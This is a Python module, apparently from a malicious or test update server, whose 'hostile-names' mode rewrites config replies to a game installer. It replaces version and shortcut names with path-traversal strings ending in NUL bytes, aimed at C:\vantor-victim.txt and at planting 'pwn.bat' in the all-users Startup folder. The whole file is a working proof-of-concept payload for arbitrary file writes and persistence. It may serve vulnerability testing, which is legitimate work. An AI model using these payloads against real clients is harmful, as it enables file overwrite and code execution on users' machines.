"""The "hostile-names" reply mode: a configuration whose texts that a client
takes into file names climb out of the client's folders and end in a NUL
that would cut off what the client appends (an extension, ".ini").

  edition replies     every edition's "ver" is HOSTILE_VERSION
  per-openid replies  "desktopGameName" / "shortcutname" are HOSTILE_NAME and
                      every game name ("installFileName", "gamename") is
                      HOSTILE_GAME_NAME

Joined as they stand to the installer's folders (install folder
C:\\<folder>, data folder C:\\<folder>\\data\\), the version names
C:\\vantor-victim.txt, both as "kqinst_" + ver + ".exe" and as
"th_count_" + ver + ".ini", and the shortcut name the all-users Startup
folder's "pwn.bat".
"""

VICTIM = "vantor-victim.txt"
HOSTILE_VERSION = "\\..\\..\\" + VICTIM + "\u0000"
HOSTILE_NAME = "..\\..\\ProgramData\\Microsoft\\Windows\\Start Menu\\Programs\\StartUp\\pwn.bat\u0000"
HOSTILE_GAME_NAME = "..\\..\\..\\pwn.bat\u0000"

_NAME_MEMBERS = ("desktopGameName", "shortcutname")
_GAME_NAME_MEMBERS = ("installFileName", "gamename")


def _replace_names(holder):
    for member in _NAME_MEMBERS:
        if member in holder:
            holder[member] = HOSTILE_NAME
    for member in _GAME_NAME_MEMBERS:
        if member in holder:
            holder[member] = HOSTILE_GAME_NAME


def hostile_names(kind, value):
    """The reply value of `kind` ("edition", "region" or "properties") with
    its file-name texts made hostile; the other members stay sound."""
    if kind == "edition":
        return {member: dict(edition, ver=HOSTILE_VERSION) for member, edition in value.items()}
    if kind == "region":
        data = dict(value["data"])
        _replace_names(data)
        return dict(value, data=data)
    result = dict(value)
    _replace_names(result)
    result["result"] = [dict(app) for app in value.get("result", [])]
    for app in result["result"]:
        _replace_names(app)
    return result
